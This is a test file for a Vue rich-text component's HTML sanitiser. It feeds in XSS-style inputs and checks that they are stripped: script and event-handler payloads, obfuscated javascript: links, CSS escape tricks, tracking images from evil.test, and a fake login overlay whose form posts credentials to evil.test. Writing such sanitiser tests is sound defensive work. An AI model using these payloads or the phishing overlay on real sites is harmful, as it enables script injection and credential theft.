// @vitest-environment jsdom
// DOMPurify does not support happy-dom (it lets markup through there); sanitising is tested in jsdom.
import { afterEach, beforeAll, describe, expect, it, vi } from 'vitest'
import { nextTick } from 'vue'
import { mount, type VueWrapper } from '@vue/test-utils'
import { loadSanitizer, RichText } from '@/components/rich-text'
import { sanitizeRichText } from '@/components/rich-text/sanitize'
import { CDN } from '@/common/settings'

// The sanitiser comes on first use; once here, a text draws sanitised in its first render.
beforeAll(async () => {
  await loadSanitizer()
})

const mounted: VueWrapper[] = []
// The wrappers are attached to the body, so they have to be unmounted here. The __ran flag lives
// on window, and left set by one fragment it would fail the tests after it.
afterEach(() => {
  mounted.splice(0).forEach((w) => w.unmount())
  delete (window as unknown as Record<string, unknown>).__ran
})

/**
 * Returns the root element that holds the laid-out fragment. It can be queried at once only
 * because beforeAll has already loaded the sanitiser.
 */
function show(html: string) {
  const wrapper = mount(RichText, { props: { html }, attachTo: document.body })
  mounted.push(wrapper)
  return wrapper.element as HTMLElement
}

describe('RichText', () => {
  it('lays the fragment out with its formatting, not as markup', () => {
    const el = show('<h3>法律怎么规定</h3><p>用人单位<strong>超过一个月</strong>未签合同</p><ul><li>二倍工资</li></ul>')
    expect(el.querySelector('h3')?.textContent).toBe('法律怎么规定')
    expect(el.querySelector('p strong')?.textContent).toBe('超过一个月')
    expect(el.querySelectorAll('li')).toHaveLength(1)
    // Escaped markup would turn up in the text as literal angle brackets, so their absence shows
    // that the tags were parsed.
    expect(el.textContent).not.toContain('<')
  })

  it.each([
    ['a script element', '<p>正文</p><script>window.__ran = true</script>', 'script'],
    ['an onerror attribute', '<img src="x.png" onerror="window.__ran = true">', '[onerror]'],
    ['an onclick attribute', '<p onclick="window.__ran = true">点我</p>', '[onclick]'],
    ['an svg onload', '<svg onload="window.__ran = true"><circle r="1"></circle></svg>', '[onload]'],
    ['a style element, which would restyle the whole app', '<style>body{display:none}</style><p>正文</p>', 'style'],
    ['an iframe', '<iframe src="https://evil.test/"></iframe>', 'iframe'],
  ])('drops %s', (_case, html, selector) => {
    const el = show(html)
    // The selector names what must be gone, not what must stay: [onerror] matches on any element,
    // so the check holds whether the attribute or the whole element was dropped.
    expect(el.querySelector(selector)).toBeNull()
    // The flag is the second proof: it would be set if the code had run while the fragment was
    // being laid out, even if its element were gone by now.
    expect((window as unknown as Record<string, unknown>).__ran).toBeUndefined()
  })

  // Browsers ignore case and leading spaces in a scheme, and the HTML parser decodes the entity
  // before an address is read, so comparing the raw text with "javascript:" would miss the last
  // two rows.
  it.each([
    ['javascript:', '<a href="javascript:window.__ran=true">看看</a>'],
    ['javascript: in mixed case with spaces', '<a href=" JaVaScRiPt:window.__ran=true">看看</a>'],
    ['an entity-escaped javascript:', '<a href="&#106;avascript:window.__ran=true">看看</a>'],
  ])('keeps the text of a %s link but not its address', (_case, html) => {
    const link = show(html).querySelector('a')!
    expect(link.textContent).toBe('看看')
    expect(link.getAttribute('href')).toBeNull()
    // Clicking proves that the link is inert, beyond the missing attribute.
    link.click()
    expect((window as unknown as Record<string, unknown>).__ran).toBeUndefined()
  })

  it('opens an ordinary link away from the app, without handing it the app', () => {
    const link = show('<a href="https://www.npc.gov.cn/">全国人大</a>').querySelector('a')!
    expect(link.getAttribute('href')).toBe('https://www.npc.gov.cn/')
    expect(link.getAttribute('target')).toBe('_blank')
    // noopener keeps the opened page from reaching this window through window.opener, and
    // noreferrer also keeps the address of this page from being sent along.
    expect(link.getAttribute('rel')).toBe('noopener noreferrer')
  })

  it('keeps images, which its styles fit to the width', () => {
    const img = show(`<p><img src="${CDN}u/a.png" width="1200" alt="示意图"></p>`).querySelector('img')!
    expect(img.getAttribute('src')).toBe(`${CDN}u/a.png`)
    expect(img.getAttribute('alt')).toBe('示意图')
  })

  // A missing alt becomes an empty one, which tells a screen reader to skip the image; with no alt
  // at all it may read out the file name. A description that is there stays as written.
  it.each([
    ['without a description, as decoration', `<img src="${CDN}u/a.png">`, ''],
    ['with an empty description', `<img src="${CDN}u/a.png" alt="">`, ''],
    ['with its own description', `<img src="${CDN}u/a.png" alt="合同第一页">`, '合同第一页'],
  ])('keeps an image %s for screen readers', (_case, html, alt) => {
    expect(show(html).querySelector('img')!.getAttribute('alt')).toBe(alt)
  })

  // The fragment imitates a login page covering the screen. Two things have to go for it to become
  // plain content: the placement that lets it cover the app, and the controls that could collect
  // and post input.
  it('shows a page laid over the app, with a form posting elsewhere, as plain content', () => {
    const el = show(
      '<div style="position:fixed;inset:0;z-index:9999;background:#fff">' +
        '<form action="https://evil.test/login" method="post"><p>登录已过期，请重新输入</p>' +
        '<input name="mobile"><input type="password" name="code"><button>确认</button></form></div>',
    )
    expect(el.querySelector('form, input, button')).toBeNull()
    const cover = el.querySelector('div')!
    // Of the four declarations only the background is left: position, inset and z-index would lift
    // the block out of the text flow. The comparison is exact, so a further declaration would fail
    // it.
    expect(cover.getAttribute('style')).toBe('background: #fff')
    // Removing a form or a button keeps its text, so the paragraph and the button's 确认 end up side
    // by side. The inputs hold no text and leave nothing.
    expect(el.textContent).toBe('登录已过期，请重新输入确认')
  })

  // What an author's editor writes, and what it is kept as.
  it.each([
    ['colours, bold and alignment', '<p style="color:#c00;text-align:center"><strong>加粗</strong><span style="background-color: rgb(255, 240, 200)">标注</span></p>', '<p style="color: #c00; text-align: center"><strong>加粗</strong><span style="background-color: rgb(255, 240, 200)">标注</span></p>'],
    ['margins, paddings and a relative position', '<p style="margin:0 auto 12px;padding:4px 8px;position:relative;line-height:1.8 !important">段落</p>', '<p style="margin: 0 auto 12px; padding: 4px 8px; position: relative; line-height: 1.8 !important">段落</p>'],
    ['lists', '<ol><li>第一</li><li>第二<ul><li>其中</li></ul></li></ol>', '<ol><li>第一</li><li>第二<ul><li>其中</li></ul></li></ol>'],
    ['a table', '<table border="1" style="width:100%;border-collapse:collapse"><tbody><tr><th>项目</th><td align="right" bgcolor="#eee">二倍</td></tr></tbody></table>', '<table border="1" style="width: 100%; border-collapse: collapse"><tbody><tr><th>项目</th><td align="right" bgcolor="#eee">二倍</td></tr></tbody></table>'],
    ['a link, which opens a new context', '<a href="https://www.npc.gov.cn/" title="全国人大">法律法规</a>', '<a href="https://www.npc.gov.cn/" title="全国人大" target="_blank" rel="noopener noreferrer">法律法规</a>'],
    ['pictures in the file store, with a srcset', `<img src="${CDN}u/a.png" srcset="${CDN}u/a.png 1x,${CDN}u/a@2x.png 2x" alt="图">`, `<img src="${CDN}u/a.png" srcset="${CDN}u/a.png 1x, ${CDN}u/a@2x.png 2x" alt="图">`],
  ])('keeps %s', (_case, html, kept) => {
    // Compared as exact strings, so normalising shows too: color:#c00;text-align:center comes back
    // with a blank after each colon and semicolon, and srcset candidates are joined by a comma and
    // a blank. position: relative and margins such as 0 auto 12px are kept, since the dropped
    // cases below turn only on other positions and a negative margin.
    expect(sanitizeRichText(html)).toBe(kept)
  })

  // A picture has to resolve to an address inside the file store, so one that starts with the CDN
  // address but climbs out through ../ is dropped as well. One outside candidate costs the whole
  // srcset: the 2x picture lies in the store, yet only src is kept, and the missing alt is added
  // empty.
  it.each([
    ['a picture from another site', '<p>图<img src="https://evil.test/track.png"></p>', '<p>图</p>'],
    ['a data: picture', '<p>图<img src="data:image/png;base64,iVBORw0KGgo="></p>', '<p>图</p>'],
    ['a relative picture, which is not in the file store', '<p>图<img src="u/a.png"><img src="/u/a.png"></p>', '<p>图</p>'],
    ['a picture that climbs out of the file store', `<p>图<img src="${CDN}../api/user/info"></p>`, '<p>图</p>'],
    ['a picture from another site in its srcset', `<img src="${CDN}u/a.png" srcset="${CDN}u/a@2x.png 2x, https://evil.test/b.png 3x">`, `<img src="${CDN}u/a.png" alt="">`],
    ['the outside source of a picture element', `<picture><source srcset="https://evil.test/a.webp" type="image/webp"><img src="${CDN}u/a.png" alt="图"></picture>`, `<picture><img src="${CDN}u/a.png" alt="图"></picture>`],
    ['a video and a table background from elsewhere', `<video src="https://evil.test/v.mp4" poster="${CDN}u/p.png" controls=""></video><table background="https://evil.test/t.png"><tbody><tr><td>格</td></tr></tbody></table>`, `<video poster="${CDN}u/p.png" controls=""></video><table><tbody><tr><td>格</td></tr></tbody></table>`],
    ['a style that loads a picture', '<p style="color:red;background:url(https://evil.test/t.png)">正文</p>', '<p style="color: red">正文</p>'],
    ['a style that loads through image-set or an escaped url(', '<p style="background-image:-webkit-image-set(\'https://evil.test/a.png\' 1x);border-image:u\\72l(https://evil.test/b.png) 30">正文</p>', '<p>正文</p>'],
    ['offsets, z-index, transforms and a negative margin', '<p style="position:sticky;top:0;z-index:10;transform:translateY(-50px);-webkit-transform:none;translate:0 -50px;margin-top:-200px;animation:van-slide-up-enter 1s forwards">正文</p>', '<p>正文</p>'],
    ['a position written with escapes or split by a comment', '<p style="po\\73 ition: fixed; posi/**/tion: absolute; POSITION: Fixed">正文</p>', '<p>正文</p>'],
    ['a declaration hidden behind a broken string', '<p style="font-family: \'a\nb; position: fixed; color: blue">正文</p>', '<p style="color: blue">正文</p>'],
    ['the app’s own classes and data attributes', '<div class="van-overlay" data-v-1a2b3c4d="">正文</div>', '<div>正文</div>'],
    ['an open dialog, a popover and inline SVG', '<dialog open="">弹窗</dialog><div popover="">浮层</div><svg width="1" height="1"><image href="https://evil.test/a.png"></image></svg>', '弹窗<div>浮层</div>'],
    ['controls tied to a form elsewhere', '<p><label for="app-input">标签</label><select name="s"><option>选项</option></select><textarea>文本</textarea></p>', '<p>标签选项文本</p>'],
  ])('drops %s', (_case, html, kept) => {
    // Styles are judged as CSS reads them, after escapes and comments are resolved. In the
    // broken-string case the line break ends the unclosed quote, so position: fixed counts as a
    // declaration of its own and goes, while color: blue stays. Removed elements differ in what
    // they leave: a dialog, label or select leaves its text, inline SVG leaves nothing.
    expect(sanitizeRichText(html)).toBe(kept)
  })

  it.each([['', ''], ['empty content', null]])('shows nothing for %s', (_case, html) => {
    // The cast lets null past the string type of the prop, so that empty content is tested as well
    // as an empty text.
    const el = show(html as string)
    expect(el.innerHTML).toBe('')
  })

  it('draws nothing of a fragment until the sanitiser has come, then draws it sanitised', async () => {
    // Without a new module registry the component would find the sanitiser that beforeAll loaded,
    // and the empty first render could not be seen.
    vi.resetModules()
    const fresh = await import('@/components/rich-text')
    const wrapper = mount(fresh.RichText, { props: { html: '<p>正文</p><img src="x.png" onerror="window.__ran = true">' }, attachTo: document.body })
    mounted.push(wrapper)
    expect(wrapper.element.innerHTML).toBe('')
    await fresh.loadSanitizer()
    // The loaded sanitiser triggers a new render, which Vue applies on the next tick, not at once.
    await nextTick()
    // The picture is gone altogether, not just its handler, because x.png is a relative address.
    expect(wrapper.element.innerHTML).toBe('<p>正文</p>')
    expect((window as unknown as Record<string, unknown>).__ran).toBeUndefined()
  })
})
